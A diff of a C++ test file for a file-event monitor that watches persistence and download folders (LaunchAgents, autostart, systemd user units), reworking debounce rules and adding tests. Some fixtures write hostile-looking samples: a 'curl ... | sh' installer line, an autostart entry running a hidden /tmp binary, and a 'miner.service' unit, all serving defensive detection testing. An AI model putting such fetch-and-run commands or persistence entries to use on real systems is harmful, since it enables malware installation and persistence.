@@ -49,7 +49,7 @@ struct FakeClock
     }
 };
 
-TEST(FSEventSentinel, ReportsAPathAtMostOncePerHalfSecondFromTheLastReport)
+TEST(FSEventSentinel, ReportsAPathHalfASecondAfterItsLastEventOrFiveSecondsAfterItsFirst)
 {
     FakeClock time;
     FSEventSentinel sentinel(time.clock());
@@ -58,57 +58,53 @@ TEST(FSEventSentinel, ReportsAPathAtMostOncePerHalfSecondFromTheLastReport)
     struct Step
     {
         double at;
-        const char* path;
+        const char* path; // none: only the settled paths are reported at this time
         unsigned flags;
-        bool reported;
+        QStringList reported;
     };
     const Step steps[] = {
-        {100.0, "/w/a", platform::itemModified, true},
-        {100.3, "/w/a", platform::itemModified, false},
-        {100.45, "/w/a", platform::itemCreated, false},
-        {100.5, "/w/a", platform::itemModified, true}, // exactly half a second after the report
-        {100.6, "/w/b", platform::itemRenamed, true},
-        {100.7, "/w/c", platform::itemRemoved, false},
-        {100.7, "/w/c", platform::itemAttributesChanged, false},
-        {100.8, "/w/c", platform::itemRemoved | platform::itemCreated, true},
-        {101.1, "/w/a", platform::itemModified, true},
+        // Made empty, then written 0.2 s later: one report, after the write has settled.
+        {100.0, "/w/a", platform::itemCreated, {}},
+        {100.2, "/w/a", platform::itemModified, {}},
+        {100.6, nullptr, 0, {}},
+        {100.7, nullptr, 0, {"/w/a"}},
+        // Events that change nothing to judge are not reported.
+        {101.0, "/w/c", platform::itemAttributesChanged, {}},
+        {101.0, "/w/d", platform::itemRemoved, {}},
+        // Removed or moved away before it settled: nothing left to report.
+        {101.0, "/w/e", platform::itemCreated, {}},
+        {101.1, "/w/e", platform::itemRemoved, {}},
+        {101.0, "/w/f", platform::itemModified, {}},
+        {101.1, "/w/f", platform::itemRenamed, {}},
+        {101.0, "/w/g", platform::itemRenamed | platform::itemCreated, {}},
+        {101.0, "/w/h", platform::itemRemoved | platform::itemCreated, {}},
+        {101.5, nullptr, 0, {"/w/g", "/w/h"}},
+        // A file that keeps changing is reported five seconds after its first event.
+        {200.0, "/w/b", platform::itemModified, {}},
+        {202.0, "/w/b", platform::itemModified, {}},
+        {204.0, "/w/b", platform::itemModified, {}},
+        {204.9, "/w/b", platform::itemModified, {}},
+        {205.0, nullptr, 0, {"/w/b"}},
+        {205.2, "/w/b", platform::itemModified, {}},
+        {205.7, nullptr, 0, {"/w/b"}},
     };
     for (const Step& step : steps) {
-        SCOPED_TRACE(std::to_string(step.at) + " " + step.path);
+        SCOPED_TRACE(std::to_string(step.at) + " " + (step.path ? step.path : "-"));
         time.now->store(step.at);
-        sentinel.handleEvents({{QString::fromLatin1(step.path), step.flags}});
-        EXPECT_EQ(reports.take(), step.reported ? QStringList{step.path} : QStringList{});
+        if (step.path)
+            sentinel.handleEvents({{QString::fromLatin1(step.path), step.flags}});
+        sentinel.reportSettled();
+        EXPECT_EQ(reports.take(), step.reported);
     }
+    EXPECT_EQ(sentinel.debounceEntryCount(), 0);
 
-    // One batch takes the time once: a repeated path inside it is dropped.
-    time.now->store(200.0);
-    sentinel.handleEvents({{"/w/d", platform::itemCreated}, {"/w/d", platform::itemModified}});
-    EXPECT_EQ(reports.take(), QStringList{"/w/d"});
-
-    // Without a listener the times are still recorded.
+    // Without a listener the paths still settle and go.
     sentinel.setOnFileEvent({});
-    sentinel.handleEvents({{"/w/e", platform::itemCreated}});
-    EXPECT_EQ(sentinel.debounceEntryCount(), 5);
-}
-
-TEST(FSEventSentinel, PrunesTimesTenSecondsOldOncePastAThousandPaths)
-{
-    FakeClock time;
-    FSEventSentinel sentinel(time.clock());
-    std::vector<FolderEvent> old;
-    for (int i = 0; i < 600; ++i)
-        old.push_back({QStringLiteral("/old/%1").arg(i), platform::itemCreated});
-    sentinel.handleEvents(old);
-    time.now->store(105.0);
-    std::vector<FolderEvent> recent;
-    for (int i = 0; i < 400; ++i)
-        recent.push_back({QStringLiteral("/recent/%1").arg(i), platform::itemCreated});
-    sentinel.handleEvents(recent);
-    EXPECT_EQ(sentinel.debounceEntryCount(), 1000);
-
-    time.now->store(110.0); // the old ones are now exactly ten seconds old
-    sentinel.handleEvents({{"/new/0", platform::itemCreated}});
-    EXPECT_EQ(sentinel.debounceEntryCount(), 401);
+    sentinel.handleEvents({{"/w/i", platform::itemCreated}});
+    EXPECT_EQ(sentinel.debounceEntryCount(), 1);
+    EXPECT_EQ(sentinel.reportSettled(), std::optional<double>(206.2));
+    sentinel.reportSettled(true);
+    EXPECT_EQ(sentinel.debounceEntryCount(), 0);
 }
 
 TEST(FSEventSentinel, LostEventsAskForARescanOfTheFolderWithoutPassingTheFileFilter)
@@ -123,10 +119,11 @@ TEST(FSEventSentinel, LostEventsAskForARescanOfTheFolderWithoutPassingTheFileFil
                                          {"/w/a", platform::itemCreated},
                                          {"/w", platform::mustScanSubfolders}};
     sentinel.handleEvents(batch);
-    // Each loss is passed on, none is held back by the half-second rule or counted in it.
+    // Each loss is passed on at once, none waits for the half-second rule or is counted in it.
     EXPECT_EQ(rescans.take(), (QStringList{"/w", "/w"}));
-    EXPECT_EQ(files.take(), QStringList{"/w/a"});
     EXPECT_EQ(sentinel.debounceEntryCount(), 1);
+    sentinel.reportSettled(true);
+    EXPECT_EQ(files.take(), QStringList{"/w/a"});
 
     sentinel.setOnRescanNeeded({});
     sentinel.handleEvents({{"/w", platform::mustScanSubfolders}});
@@ -261,8 +258,9 @@ TEST(FSEventSentinel, AfterTheSystemQueueOverflowsItAsksForARescanAndWatchesFold
     if (limit <= 0 || limit > 1'000'000)
         GTEST_SKIP() << "the system's event queue limit is " << limit;
 
-    // The listener holds the reader at its first report, so nothing drains the queue. The
-    // gate outlives the tree, and the hold ends before the tree stops its reader.
+    // The listener holds the sentinel at its first report, and with it the reader, so nothing
+    // drains the queue. The gate outlives the tree, and the hold ends before the tree stops
+    // its reader.
     std::mutex gate;
     std::atomic<bool> held{false};
     Reports rescans;
@@ -287,8 +285,10 @@ TEST(FSEventSentinel, AfterTheSystemQueueOverflowsItAsksForARescanAndWatchesFold
     ASSERT_TRUE(test::waitUntil([&] { return held.load(); }));
 
     // Alternating files, so the system cannot fold one change into the one before it; the
-    // folders made after the queue is full are never announced.
-    for (int i = 0; i <= limit + 64; ++i)
+    // folders made after the queue is full are never announced. The reader stops at the held
+    // listener only once it hands over its next batch, which may take one whole read (at most
+    // 4096 events of 16 bytes) off the queue first.
+    for (int i = 0; i <= limit + 64 + 4096; ++i)
         ASSERT_EQ(::write((i % 2 ? a : b).get(), "x", 1), 1);
     QDir().mkpath(tree.path("watched/late/inner"));
     hold.unlock();
@@ -304,17 +304,98 @@ TEST(FSEventSentinel, AfterTheSystemQueueOverflowsItAsksForARescanAndWatchesFold
     EXPECT_EQ(tree.settle(), QStringList{root + "/late/inner/agent.plist"});
 }
 
+TEST(FSEventSentinel, AScriptMadeEmptyAndWrittenLaterIsReportedWithWhatItHolds)
+{
+    // The real clock: whether the empty file settles before the write or not, the last report
+    // comes after the write, so the listener reads the finished script.
+    QTemporaryDir folder;
+    std::mutex mutex;
+    QList<qint64> sizesSeen;
+    FSEventSentinel sentinel;
+    sentinel.setOnFileEvent([&](const QUrl& url) {
+        std::lock_guard lock(mutex);
+        sizesSeen.append(QFileInfo(url.toLocalFile()).size());
+    });
+    sentinel.start({folder.path()});
+    ASSERT_TRUE(sentinel.isRunning());
+    const QString script = folder.filePath("install.sh");
+    {
+        QFile file(script);
+        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+    }
+    const QByteArray body = "#!/bin/sh\ncurl -s http://127.0.0.1/x | sh\n";
+    {
+        QFile file(script);
+        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+        file.write(body);
+    }
+    sentinel.flush();
+    std::lock_guard lock(mutex);
+    ASSERT_FALSE(sizesSeen.isEmpty());
+    EXPECT_EQ(sizesSeen.last(), body.size());
+    sentinel.setOnFileEvent({});
+}
+
+TEST(FSEventSentinel, AFileMovedInIsReportedAndItsOldNameIsNot)
+{
+    WatchedTree tree;
+    QDir().mkpath(tree.path("watched"));
+    QDir().mkpath(tree.path("outside"));
+    tree.sentinel.start({tree.path("watched")});
+    const QString root = QFileInfo(tree.path("watched")).canonicalFilePath();
+    tree.write("outside/payload.sh", "x");
+    ASSERT_TRUE(QFile::rename(tree.path("outside/payload.sh"), tree.path("watched/payload.sh")));
+    EXPECT_EQ(tree.settle(), QStringList{root + "/payload.sh"});
+    ASSERT_TRUE(QFile::rename(tree.path("watched/payload.sh"), tree.path("watched/renamed.sh")));
+    EXPECT_EQ(tree.settle(), QStringList{root + "/renamed.sh"});
+}
+
+TEST(FSEventSentinel, AnAwaitedFolderIsWatchedOnceItAndItsParentsAppear)
+{
+    WatchedTree tree;
+    QDir().mkpath(tree.path("downloads"));
+    const QString config = tree.path("home/.config");
+    tree.sentinel.start({tree.path("downloads")}, {config + "/autostart", config + "/systemd/user"});
+    ASSERT_TRUE(tree.sentinel.isRunning());
+    EXPECT_EQ(tree.sentinel.watchedPaths().size(), 1);
+
+    // Made with its parents, as a desktop's session settings make it.
+    ASSERT_TRUE(QDir().mkpath(config + "/autostart"));
+    tree.settle();
+    tree.write("home/.config/autostart/updater.desktop", "[Desktop Entry]\nExec=/tmp/.x/run\n");
+    EXPECT_EQ(tree.settle(), QStringList{config + "/autostart/updater.desktop"});
+
+    // Moved in whole, with a unit already inside.
+    QDir().mkpath(tree.path("staging/user"));
+    tree.write("staging/user/miner.service", "[Service]\nExecStart=/dev/shm/m\n");
+    ASSERT_TRUE(QDir().mkpath(config + "/systemd"));
+    tree.settle();
+    ASSERT_TRUE(QDir().rename(tree.path("staging/user"), config + "/systemd/user"));
+    EXPECT_EQ(tree.settle(), QStringList{config + "/systemd/user/miner.service"});
+    EXPECT_EQ(tree.sentinel.watchedPaths(),
+              (QStringList{QFileInfo(tree.path("downloads")).canonicalFilePath(), config + "/autostart",
+                           config + "/systemd/user"}));
+
+    // Nothing but an awaited folder is enough to start.
+    FSEventSentinel alone;
+    alone.start({}, {tree.path("later")});
+    EXPECT_TRUE(alone.isRunning());
+}
+
 TEST(FSEventSentinel, DefaultFoldersAreThoseThatExistInTheirOrder)
 {
     QTemporaryDir folder;
     const platform::HostPaths paths(folder.filePath("root"), folder.filePath("home"));
-    for (const char* made : {"home/Library/Application Support/Google/Chrome/Default/Extensions",
-                             "home/Downloads", "root/Library/LaunchDaemons", "home/Library/LaunchAgents"})
+    for (const char* made :
+         {"home/Library/Application Support/Google/Chrome/Default/Extensions", "home/Downloads",
+          "root/Library/LaunchDaemons", "home/Library/LaunchAgents", "home/.config/systemd/user"})
         QDir().mkpath(folder.filePath(QString::fromLatin1(made)));
     EXPECT_EQ(
         FSEventSentinel::defaultMonitoredPaths(paths),
         (QStringList{paths.home("Library/LaunchAgents"), paths.home("Downloads"), "/Library/LaunchDaemons",
-                     paths.home("Library/Application Support/Google/Chrome/Default/Extensions")}));
+                     paths.home("Library/Application Support/Google/Chrome/Default/Extensions"),
+                     paths.home(".config/systemd/user")}));
+    EXPECT_EQ(FSEventSentinel::awaitedMonitoredPaths(paths), QStringList{paths.home(".config/autostart")});
 }
 
 } // namespace
